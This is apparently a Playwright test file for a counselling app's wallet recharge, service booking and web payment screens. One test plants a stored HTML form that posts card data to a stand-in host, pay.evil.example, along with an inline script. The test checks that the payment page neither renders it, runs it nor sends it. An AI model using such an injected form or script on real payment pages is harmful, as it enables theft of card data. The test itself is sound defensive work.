import { test, expect, type APIRequestContext, type Page } from '@playwright/test'
import { demoSession, expectToast, openApp, resetSandbox, survivesBadReplies } from './helpers'

// The older money screens: wallet and recharge, the service detail, the booking form and the
// web payment page, each opened by its address as a link or a push would.

test.beforeEach(async ({ request }) => resetSandbox(request))

const screen = (page: Page, route: string) => page.locator(`section.page-frame[data-route="${route}"]:visible`)
const shot = (page: Page, name: string) => page.screenshot({ path: `test-results/older-${name}.png` })
const sheet = (page: Page) => page.locator('.pay-sheet')

async function payInSheet(page: Page, amount: string) {
  await expect(sheet(page)).toBeVisible()
  await expect(sheet(page).locator('.pay-sheet__brand')).toHaveText('微信支付')
  await expect(sheet(page).locator('[data-test=pay-sheet-amount]')).toHaveText(amount)
  await sheet(page).getByRole('button', { name: '确认支付' }).click()
}

async function walletMoney(request: APIRequestContext, token: string): Promise<string> {
  const body = await (await request.post('/api/mine/myWallet', { data: {}, headers: { token } })).json()
  return body.data.money
}

test('recharge the wallet through the payment sheet and see the new balance', async ({ page, request }) => {
  const session = await demoSession(request)
  await openApp(page, '#/pages/my/my_wallet', session)
  const wallet = screen(page, 'pages/my/my_wallet')
  await expect(wallet.locator('[data-test=balance]')).toHaveText('500.00')
  await expect(wallet.locator('[data-test=wallet-bill]')).toHaveCount(2)
  await shot(page, 'wallet')
  await wallet.getByRole('button', { name: '充值', exact: true }).click()

  const recharge = screen(page, 'pages1/me/recharge')
  await expect(recharge.locator('[data-test=balance]')).toHaveText('500.00')
  await recharge.getByPlaceholder('请输入金额金额').fill('12.345')
  await recharge.getByRole('checkbox', { name: '我已阅读并同意' }).click()
  await recharge.locator('.recharge__submit').click()
  await expectToast(page, '请输入正确的金额，最多两位小数')
  await recharge.getByPlaceholder('请输入金额金额').fill('100.5')
  await shot(page, 'recharge')
  await recharge.locator('.recharge__submit').click()
  await payInSheet(page, '￥100.50')

  await expect(wallet.locator('[data-test=balance]')).toHaveText('600.50')
  await expect(wallet.locator('[data-test=wallet-bill]').first()).toContainText('余额充值')
  await expect(wallet.locator('[data-test=wallet-bill]').first()).toContainText('+100.50')
})

test('book a slot from a service page with the wallet: the balance is lowered and the order is under my orders', async ({ page, request }) => {
  const session = await demoSession(request)
  await openApp(page, '#/pages/my/servicedetail?id=10402', session)
  const detail = screen(page, 'pages/my/servicedetail')
  await expect(detail.locator('.service__title')).toHaveText('语音/图文咨询 50分钟')
  await expect(detail.locator('.service__price')).toHaveText('￥228.00')
  await shot(page, 'service-detail')
  await detail.getByRole('button', { name: '预约咨询' }).click()

  const form = screen(page, 'pages1/masterdetail/reservation')
  await expect(form.locator('.reservation__title')).toHaveText('语音/图文咨询 50分钟')
  await form.getByPlaceholder('请输入预约人姓名').fill('张三')
  await form.locator('[data-test=sex-row]').click()
  await page.locator('.van-action-sheet').getByText('女', { exact: true }).click()
  await form.locator('[data-test=birth-row]').click()
  await page.locator('.van-picker-group').getByRole('button', { name: '确认' }).click()
  await expect(form.locator('[data-test=birth-row]')).toContainText(/\d{4}-\d\d-\d\d \d\d:\d\d/)
  await form.getByPlaceholder('请输入手机号').fill('13800000000')
  await form.getByPlaceholder('请输入微信号').fill('zhangsan')
  await form.getByPlaceholder('请输入民族').fill('汉')
  await form.locator('[data-test=birth-place-row]').click()
  await screen(page, 'pages/index/city').getByRole('button', { name: '北京市' }).first().click()
  await expect(form.locator('[data-test=birth-place-row]')).toContainText('北京市')
  await form.locator('[data-test=work-place-row]').click()
  await screen(page, 'pages/index/city1').getByRole('button', { name: '上海市' }).first().click()
  await expect(form.locator('[data-test=work-place-row]')).toContainText('上海市')
  await form.getByPlaceholder('请输入内容').fill('最近总是失眠')

  // A taken slot cannot be picked; a free one of tomorrow can.
  await form.locator('[data-test=slot-row]').click()
  const popup = page.locator('[data-test=slot-popup]')
  await popup.locator('.slots__day:not(.slots__day--blank)').nth(1).click()
  await popup.locator('[data-test=slot-taken]').first().click()
  await expectToast(page, '该时间咨询师正忙')
  await expect(form.locator('[data-test=slot-text]')).toHaveText('请选择预约时间')
  await shot(page, 'slots')
  const free = popup.locator('[data-test=slot-free]').first()
  const startsAt = (await free.textContent())?.slice(0, 5)
  await free.click()
  await expect(form.locator('[data-test=slot-text]')).toContainText(`${startsAt}-`)

  await form.getByRole('checkbox', { name: '余额' }).click()
  await form.getByRole('checkbox', { name: '同意并勾选' }).click()
  await shot(page, 'reservation')
  await form.getByRole('button', { name: '立即支付' }).click()

  const orders = screen(page, 'pages1/myorder/myorder')
  await expect(orders).toBeVisible()
  await expect(orders.getByText('语音/图文咨询 50分钟').first()).toBeVisible()
  expect(await walletMoney(request, session.token)).toBe('272.00')
})

test('the service page without the agreement orders nothing; with it the order lands under my orders', async ({ page, request }) => {
  const session = await demoSession(request)
  await openApp(page, '#/pages/my/servicedetail?id=10503', session)
  const detail = screen(page, 'pages/my/servicedetail')
  await detail.getByRole('button', { name: '立即咨询' }).click()
  const popup = page.locator('[data-test=order-popup]')
  await expect(popup.locator('.order__name')).toHaveText('视频咨询 50分钟')
  await popup.getByRole('button', { name: '立即支付' }).click()
  await expectToast(page, '请勾选用户协议')
  await popup.getByRole('checkbox', { name: '同意并勾选' }).click()
  await shot(page, 'order-popup')
  await popup.getByRole('button', { name: '立即支付' }).click()
  await expect(screen(page, 'pages1/myorder/myorder').getByText('视频咨询 50分钟').first()).toBeVisible()
})

test('the web payment page sends a stored form aimed at another host nowhere', async ({ page, context }) => {
  const elsewhere: string[] = []
  context.on('request', (r) => {
    if (!r.url().startsWith('http://127.0.0.1')) elsewhere.push(r.url())
  })
  const popups: string[] = []
  context.on('page', (p) => popups.push(p.url()))
  await page.addInitScript(() => {
    localStorage.setItem(
      'aliPayFrom',
      JSON.stringify('<form action="https://pay.evil.example/collect" method="post"><input name="card" value="1"></form><script>window.__ran = 1</script>'),
    )
  })
  await openApp(page, '#/pages/pay/alipay')
  await expect(screen(page, 'pages/pay/alipay').getByRole('alert')).toHaveText('支付无法发起')
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
  expect(await page.locator('form').count()).toBe(0)
  expect(elsewhere).toEqual([])
  expect(popups).toEqual([])
})

for (const route of ['pages/my/my_wallet', 'pages1/me/recharge'] as const) {
  test(`${route}: a refusal, a 401, a 500 and a body that is not JSON show their message and leave the screen usable`, async ({ page, request }) => {
    const session = await demoSession(request)
    await survivesBadReplies(page, request, {
      path: 'api/mine/myWallet',
      hash: `#/${route}`,
      session,
      usable: async () => {
        await expect(screen(page, route).locator('[data-test=balance]')).toHaveText('0.00')
        await expect(screen(page, route).getByRole('button', { name: '充值', exact: true })).toBeEnabled()
      },
    })
    await expect(screen(page, 'pages/login/login')).toBeVisible()
  })
}
